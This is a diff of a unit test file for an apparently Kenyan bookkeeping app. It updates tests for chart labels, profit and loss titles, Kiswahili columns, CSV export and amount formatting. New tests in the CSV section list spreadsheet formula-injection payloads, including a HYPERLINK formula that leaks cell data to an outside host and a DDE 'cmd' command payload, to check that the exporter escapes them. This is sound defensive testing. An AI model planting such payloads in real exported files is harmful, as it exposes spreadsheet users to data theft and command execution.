@@ -1,14 +1,15 @@
 // @vitest-environment happy-dom
 import { describe, expect, it, vi } from 'vitest';
 import { wrapEnvelope } from '../../../protocol/envelope';
-import { checkReportReply } from './reply';
+import { checkReportReply } from '../domain/reportReply';
 import { reportRows, taxRows, taxTotals } from './rows';
-import { moneyTotal } from '../shell/money';
+import { moneyTotal } from '../../../protocol/money';
 import { chartAddress, chartStep, thirdTotal } from './chart';
 import { checkPeriod, type PeriodForm } from './period';
 import { PeriodReport } from '../../../protocol/layouts';
 import { parse } from 'csv-parse/sync';
-import { csvFileName, csvText } from './csv';
+import { amountShown } from './list';
+import { csvFileName, csvText, textCell } from './csv';
 import { setLanguage } from '../platform/lang/texts';
 
 vi.mock('@variant', () => ({ values: { supportEmail: 'help@example.test', chartHost: '' }, setTypeOfService() {} }));
@@ -110,7 +111,7 @@ describe('totals-and-chart step', () => {
       '200.00',
       't:25,75',
       '0000FF|00FF00',
-      'Expenses: 100.  sales: 300.  Profit: 200.00',
+      'Expenses: 100.  Sales: 300.  Profit: 200.00',
       'Profit 200.00',
     ],
     [
@@ -122,8 +123,8 @@ describe('totals-and-chart step', () => {
       '-200.00',
       't:75,25',
       'FF0000|00FF00',
-      'Expenses: 300.  sales: 100.  Loss: -200.00',
-      'Loss -200.00',
+      'Expenses: 300.  Sales: 100.  Loss: 200.00',
+      'Loss 200.00',
     ],
     [
       'local equal',
@@ -134,7 +135,7 @@ describe('totals-and-chart step', () => {
       '0.00',
       't:50,50',
       '0000FF|00FF00',
-      'Expenses: 250.  sales: 250.  Profit: 0.00',
+      'Expenses: 250.  Sales: 250.  Profit: 0.00',
       'Profit 0.00',
     ],
     [
@@ -146,7 +147,7 @@ describe('totals-and-chart step', () => {
       '0.00',
       't:NaN,NaN',
       '0000FF|00FF00',
-      'Expenses: 0.00.  sales: 0.00.  Profit: 0.00',
+      'Expenses: 0.00.  Sales: 0.00.  Profit: 0.00',
       'Profit 0.00',
     ],
     [
@@ -158,7 +159,7 @@ describe('totals-and-chart step', () => {
       '1,233,566.10',
       't:0.1,99.9',
       '0000FF|00FF00',
-      'Expenses: 1,000.90.  sales: 1,234,567.00.  Profit: 1,233,566.10',
+      'Expenses: 1,000.90.  Sales: 1,234,567.00.  Profit: 1,233,566.10',
       'Profit 1,233,566.10',
     ],
     [
@@ -170,7 +171,7 @@ describe('totals-and-chart step', () => {
       '90,071,992,547,409.92',
       't:0,100',
       '0000FF|00FF00',
-      'Expenses: 0.01.  sales: 90,071,992,547,409.93.  Profit: 90,071,992,547,409.92',
+      'Expenses: 0.01.  Sales: 90,071,992,547,409.93.  Profit: 90,071,992,547,409.92',
       'Profit 90,071,992,547,409.92',
     ],
     [
@@ -182,7 +183,7 @@ describe('totals-and-chart step', () => {
       '100.00',
       't:33.3,66.7',
       '0000FF|00FF00',
-      'Expenses: 100.  sales: 200.  Profit: 100.00',
+      'Expenses: 100.  Sales: 200.  Profit: 100.00',
       'Profit 100.00',
     ],
     [
@@ -194,7 +195,7 @@ describe('totals-and-chart step', () => {
       'NaN',
       't:NaN,NaN',
       '0000FF|00FF00',
-      'Expenses: 100.  sales: NaN.  Profit: NaN',
+      'Expenses: 100.  Sales: NaN.  Profit: NaN',
       'Profit NaN',
     ],
     [
@@ -206,8 +207,8 @@ describe('totals-and-chart step', () => {
       '-1,250.00',
       't:100,0',
       'FF0000|00FF00',
-      'Expenses: 1,250.00.  sales: 0.00.  Loss: -1,250.00',
-      'Loss -1,250.00',
+      'Expenses: 1,250.00.  Sales: 0.00.  Loss: 1,250.00',
+      'Loss 1,250.00',
     ],
     [
       'custom profit, decimals',
@@ -218,7 +219,7 @@ describe('totals-and-chart step', () => {
       '1,250.25',
       't:14.3,85.7',
       '0000FF|00FF00',
-      'Expenses: 250.25.  sales: 1,500.50  Profit: 1,250.25',
+      'Expenses: 250.25.  Sales: 1,500.50.  Profit: 1,250.25',
       'Profit 1,250.25',
     ],
     [
@@ -230,8 +231,8 @@ describe('totals-and-chart step', () => {
       '-200.00',
       't:75,25',
       'FF0000|00FF00',
-      'Expenses: 300.  sales: 100.  Loss: -200.00',
-      'Loss -200.00',
+      'Expenses: 300.  Sales: 100.  Loss: 200.00',
+      'Loss 200.00',
     ],
     [
       'custom zero totals',
@@ -242,7 +243,7 @@ describe('totals-and-chart step', () => {
       '0.00',
       't:NaN,NaN',
       '0000FF|00FF00',
-      'Expenses: 0.00.  sales: 0.00  Profit: 0.00',
+      'Expenses: 0.00.  Sales: 0.00.  Profit: 0.00',
       'Profit 0.00',
     ],
     [
@@ -254,7 +255,7 @@ describe('totals-and-chart step', () => {
       '120.00',
       't:20,80',
       '0000FF|00FF00',
-      'Tax Paid: 40.00.  Tax Collected: 160.00  Tax Due: 120.00',
+      'Tax Paid: 40.00.  Tax Collected: 160.00.  Tax Due: 120.00',
       'Tax Due 120.00',
     ],
     [
@@ -266,7 +267,7 @@ describe('totals-and-chart step', () => {
       '-536.74',
       't:85.6,14.4',
       '0000FF|00FF00',
-      'Tax Paid: 645.78.  Tax Collected: 109.04  Tax Credit: 536.74',
+      'Tax Paid: 645.78.  Tax Collected: 109.04.  Tax Credit: 536.74',
       'Tax Credit 536.74',
     ],
     [
@@ -278,7 +279,7 @@ describe('totals-and-chart step', () => {
       '75.50',
       't:12.3,87.8',
       '0000FF|00FF00',
-      'Expenses: 12.25.  sales: 87.75  Profit: 75.50',
+      'Expenses: 12.25.  Sales: 87.75.  Profit: 75.50',
       'Profit 75.50',
     ],
   ] as const)('%s', (_name, variant, sales, purchases, kind, difference, chd, chco, title, third) => {
@@ -294,21 +295,21 @@ describe('totals-and-chart step', () => {
   });
 
   it.each([
-    ['local', 'Profit', '0:|Expenses|Sales', 'Expenses 100|Sales 300|'],
-    ['cloud', 'Profit', '0:|Expenses|Sales', 'Expenses: 100|Sales: 300|'],
-    ['custom', 'Profit', '0:|Expenses|Sales', 'Expenses 100|Sales 300|'],
-    ['custom', 'SalesTax', '0:|Tax Paid|Tax Collected', 'Tax Paid 100|Tax Collected 300|'],
+    ['local', 'Profit', '0:|Expenses|Sales|1:|0%|20%|40%|60%|80%|100%', 'Expenses 100|Sales 300|'],
+    ['cloud', 'Profit', '0:|Expenses|Sales|1:|0%|20%|40%|60%|80%|100%', 'Expenses: 100|Sales: 300|'],
+    ['custom', 'Profit', '0:|Expenses|Sales|1:|0%|20%|40%|60%|80%|100%', 'Expenses 100|Sales 300|'],
+    ['custom', 'SalesTax', '0:|Tax Paid|Tax Collected|1:|0%|20%|40%|60%|80%|100%', 'Tax Paid 100|Tax Collected 300|'],
   ] as const)('labels the bars of the %s variant (%s)', (variant, kind, chxl, chl) => {
     const step = chartStep(variant, '300', '100', kind);
     expect(key(step, 'chxl')).toBe(chxl);
     expect(key(step, 'chl')).toBe(chl);
   });
 
-  it('builds the address with the keys in order and spaces as %20', () => {
+  it('builds the address with the keys in order, "%" as %25 and spaces as %20', () => {
     const url = chartAddress('http://127.0.0.1:9/', chartStep('local', '300', '100').query);
     expect(url).toBe(
-      'http://127.0.0.1:9/chart?cht=bvs&chxt=x,y&chxl=0:|Expenses|Sales&chbh=a&chs=440x200&chd=t:25,75' +
-        '&chl=Expenses%20100|Sales%20300|&chtt=Expenses:%20100.%20%20sales:%20300.%20%20Profit:%20200.00&chco=0000FF|00FF00',
+      'http://127.0.0.1:9/chart?cht=bvs&chxt=x,y&chxl=0:|Expenses|Sales|1:|0%25|20%25|40%25|60%25|80%25|100%25&chbh=a&chs=440x200&chd=t:25,75' +
+        '&chl=Expenses%20100|Sales%20300|&chtt=Expenses:%20100.%20%20Sales:%20300.%20%20Profit:%20200.00&chco=0000FF|00FF00',
     );
     expect(chartAddress('', [['a', 'b']])).toBe('chart?a=b');
   });
@@ -320,7 +321,7 @@ describe('totals-and-chart step', () => {
       '300',
       '100',
       'Profit',
-      '0:|Matumizi|Mauzo',
+      '0:|Matumizi|Mauzo|1:|0%|20%|40%|60%|80%|100%',
       'Matumizi 100|Mauzo 300|',
       'Matumizi: 100.  Mauzo: 300.  Faida: 200.00',
       'Chati ya mauzo na matumizi',
@@ -330,9 +331,9 @@ describe('totals-and-chart step', () => {
       '100',
       '300',
       'Profit',
-      '0:|Matumizi|Mauzo',
+      '0:|Matumizi|Mauzo|1:|0%|20%|40%|60%|80%|100%',
       'Matumizi: 300|Mauzo: 100|',
-      'Matumizi: 300.  Mauzo: 100.  Hasara: -200.00',
+      'Matumizi: 300.  Mauzo: 100.  Hasara: 200.00',
       'Chati ya mauzo na matumizi',
     ],
     [
@@ -340,9 +341,9 @@ describe('totals-and-chart step', () => {
       '300',
       '100',
       'Profit',
-      '0:|Matumizi|Mauzo',
+      '0:|Matumizi|Mauzo|1:|0%|20%|40%|60%|80%|100%',
       'Matumizi 100|Mauzo 300|',
-      'Matumizi: 100.  Mauzo: 300  Faida: 200.00',
+      'Matumizi: 100.  Mauzo: 300.  Faida: 200.00',
       'Chati ya mauzo na matumizi',
     ],
     [
@@ -350,9 +351,9 @@ describe('totals-and-chart step', () => {
       '160.00',
       '40.00',
       'SalesTax',
-      '0:|Ushuru Uliolipwa|Ushuru Uliokusanywa',
+      '0:|Ushuru Uliolipwa|Ushuru Uliokusanywa|1:|0%|20%|40%|60%|80%|100%',
       'Ushuru Uliolipwa 40.00|Ushuru Uliokusanywa 160.00|',
-      'Ushuru Uliolipwa: 40.00.  Ushuru Uliokusanywa: 160.00  Ushuru wa Kulipa: 120.00',
+      'Ushuru Uliolipwa: 40.00.  Ushuru Uliokusanywa: 160.00.  Ushuru wa Kulipa: 120.00',
       'Chati ya ushuru uliokusanywa na ushuru uliolipwa',
     ],
   ] as const)(
@@ -405,16 +406,17 @@ describe('period form', () => {
 });
 
 describe('CSV export', () => {
-  it('writes a header, five quoted values a row (the user last), line feeds and no line end at the end', () => {
+  it('writes a header, five quoted values a row (the user last), each line ended by a line feed', () => {
     const text = csvText(['2024-01-02', '2 kg', '25', 'Maize', '88', '2024-01-03', '1 bag', '7.5', 'Beans', '89'], 'Wanjiku');
     expect(text).toBe(
-      '"Date","Quantity","Ksh","ItemName","User"\n"2024-01-02","2 kg","25","Maize","Wanjiku"\n"2024-01-03","1 bag","7.5","Beans","Wanjiku"',
+      '"Date","Quantity","Ksh","ItemName","User"\n"2024-01-02","2 kg","25","Maize","Wanjiku"\n"2024-01-03","1 bag","7.5","Beans","Wanjiku"\n',
     );
   });
 
   it('names its columns in Kiswahili when the page speaks it, the rows unchanged', () => {
     const fields = ['2024-01-02', '2 kg', '1,250.50', 'Maize', '88'];
     const [, ...english] = csvText(fields, 'Wanjiku').split('\n');
+    expect(english.at(-1)).toBe('');
     setLanguage('sw');
     try {
       const [header, ...rows] = csvText(fields, 'Wanjiku').split('\n');
@@ -426,7 +428,30 @@ describe('CSV export', () => {
   });
 
   it('writes empty values for a short last row and doubles inner quotes', () => {
-    expect(csvText(['d1', '1 "big" bag', '5'], '')).toBe('"Date","Quantity","Ksh","ItemName","User"\n"d1","1 ""big"" bag","5","",""');
+    expect(csvText(['d1', '1 "big" bag', '5'], '')).toBe('"Date","Quantity","Ksh","ItemName","User"\n"d1","1 ""big"" bag","5","",""\n');
+  });
+
+  it.each([
+    ['=HYPERLINK("http://x.test/?"&A1,"Maize")', '\'=HYPERLINK("http://x.test/?"&A1,"Maize")'],
+    ["+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"],
+    ['-2+3', "'-2+3"],
+    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
+    ['\t=1', "'\t=1"],
+    ['\r=1', "'\r=1"],
+    // plain numbers run nothing and stay numbers
+    ['-830.02', '-830.02'],
+    ['+5', '+5'],
+    ['-1,250.50', '-1,250.50'],
+    ['Maize', 'Maize'],
+    ['a=b', 'a=b'],
+  ])('a cell %j is written as %j', (cell, text) => {
+    expect(textCell(cell)).toBe(text);
+    // and read back so by a strict reader, in any column
+    const [row] = parse(csvText(['2024-01-02', cell, cell, cell, '1'], cell), { columns: true, relax_quotes: false }) as Record<
+      string,
+      string
+    >[];
+    expect(row).toEqual({ Date: '2024-01-02', Quantity: text, Ksh: text, ItemName: text, User: text });
   });
 
   it('gives files that a strict CSV reader takes back value for value', () => {
@@ -449,5 +474,23 @@ describe('CSV export', () => {
     ['purchase', '', 'Purchases_.csv'],
   ] as const)('names the %s file of "%s"', (kind, user, name) => {
     expect(csvFileName(kind, user)).toBe(name);
+  });
+});
+
+describe('a row amount as drawn', () => {
+  it.each([
+    ['1450.58', '1,450.58'],
+    ['4', '4.00'],
+    ['2.5', '2.50'],
+    ['0.125', '0.13'],
+    ['-830.02', '-830.02'],
+    ['115999999998.84', '115,999,999,998.84'],
+    // already written so, or no number: as it is
+    ['1,100.00', '1,100.00'],
+    ['', ''],
+    ['NaN', 'NaN'],
+    ['12 bags', '12 bags'],
+  ])('%j shows as %j', (value, text) => {
+    expect(amountShown(value)).toBe(text);
   });
 });
